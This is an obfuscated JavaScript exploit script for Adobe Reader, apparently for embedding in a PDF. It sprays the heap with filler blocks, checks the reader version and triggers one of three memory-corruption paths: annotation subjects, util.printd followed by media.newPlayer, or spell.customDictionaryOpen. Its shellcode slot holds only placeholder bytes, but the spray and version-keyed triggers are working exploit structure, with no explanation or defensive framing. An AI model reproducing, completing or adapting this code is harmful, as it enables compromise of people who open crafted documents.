var _$ = this, _k = app["viewer" + "Version"];
function _u(h){return unescape(h);}
function _g(n){var s=_u("%u4141");while(s.length<n){s+=s;}return s.substr(0,n);}
var _sc = _u("%u4141%u4141%u4141%u4141%u4141%u4141%u4141%u4141%u4141%u4141");
var _blk = _g(0x10000 / 2 - _sc.length - 0x10);
var _h = [];
for (var _i = 0; _i < 0x300; _i++) { _h.push(_blk + _sc); }
function _annot() {
  var aa = _$["get" + "Annots"]({ nPage: 0 });
  if (aa && aa.length) {
    _$.syncAnnotScan();
    aa[0].subject = _g(0x800);
  }
}
function _player() {
  util["print" + "d"]("p@11111111111111111111111111111111 : yyyy111", new Date());
  try { _$.media.newPlayer(null); } catch (e) {}
}
function _dict() {
  if (_$.spell && _$.spell.customDictionaryOpen) {
    _$.spell.customDictionaryOpen(0, _g(0x3000), 1);
  }
}
if (_k >= 9 && _k < 9.2) {
  _player();
} else if (_k >= 8 && _k < 9) {
  _annot();
} else {
  _dict();
}
